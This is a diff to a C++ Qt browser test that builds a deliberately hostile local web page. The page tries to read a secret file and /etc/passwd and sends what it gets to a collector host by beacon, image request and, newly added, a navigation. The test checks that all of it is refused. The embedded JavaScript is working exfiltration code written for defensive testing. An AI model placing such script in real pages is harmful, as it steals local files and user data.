@@ -43,7 +43,7 @@ QByteArray readFile(const QString& path) {
 
 // The probe's page: every read it tries is reported in the title ("done {...}"), each value
 // either what it read or "refused"; then all of it is sent to `collector` by every means a
-// page has.
+// page has, and at last the page tries to go there itself.
 QByteArray hostilePage(const QString& collector) {
     QByteArray page = R"HTML(<html><head><meta charset="utf-8"><title>waiting</title></head>
 <body><iframe id="f" src="secret.txt"></iframe><script>
@@ -88,6 +88,9 @@ Promise.all(names.map(function (n) { return tries[n]; })).then(function (values)
   try { navigator.sendBeacon(to + "/beacon", body); } catch (e) {}
   try { new Image().src = to + "/image?" + encodeURIComponent(body); } catch (e) {}
   document.title = "done " + body;
+  // Last, the page tries to take it away itself (after the test has read the title: a refused
+  // navigation replaces the page).
+  setTimeout(function () { location.href = to + "/leave?" + encodeURIComponent(body); }, 1000);
 });
 </script></body></html>
 )HTML";
@@ -113,10 +116,10 @@ TEST(LocalPageRights, AHostilePageReadsNoOtherFileAndSendsNothingOfThem) {
     ASSERT_TRUE(waitForSignals(done, 1, 30000)) << "the page was never displayed";
     ASSERT_TRUE(waitUntil([&] { return b->title().startsWith(QLatin1String("done ")); }, 20000))
         << "the page's script did not finish: " << b->title().toStdString();
-    // Time for whatever the page sent to arrive.
-    QTest::qWait(1500);
-
     const QString report = b->title();
+    // Time for whatever the page sent to arrive, its leaving included.
+    QTest::qWait(3000);
+
     const QByteArray sent = log.all();
     EXPECT_FALSE(report.contains(QString::fromLatin1(kSecret))) << report.toStdString();
     EXPECT_FALSE(report.contains(QLatin1String("root:"))) << report.toStdString();
@@ -131,10 +134,9 @@ TEST(LocalPageRights, AHostilePageReadsNoOtherFileAndSendsNothingOfThem) {
                              "xhrPasswd", "fetchPasswd", "frameSibling"})
         EXPECT_TRUE(report.contains(QStringLiteral("\"%1\":\"refused\"").arg(QLatin1String(name))))
             << name << ": " << report.toStdString();
-    // A local page is off the network altogether: not even the report of its failures goes out.
+    // A local page is off the network altogether: not even the report of its failures goes out,
+    // nor the page itself to the server.
     EXPECT_EQ(log.count(), 0) << sent.constData();
-    // It still shows as a local page.
-    EXPECT_EQ(QUrl(b->locationUrl()).toLocalFile(), page);
 }
 
 // The script page loads its item from wherever it lies and the cache page its picture from the
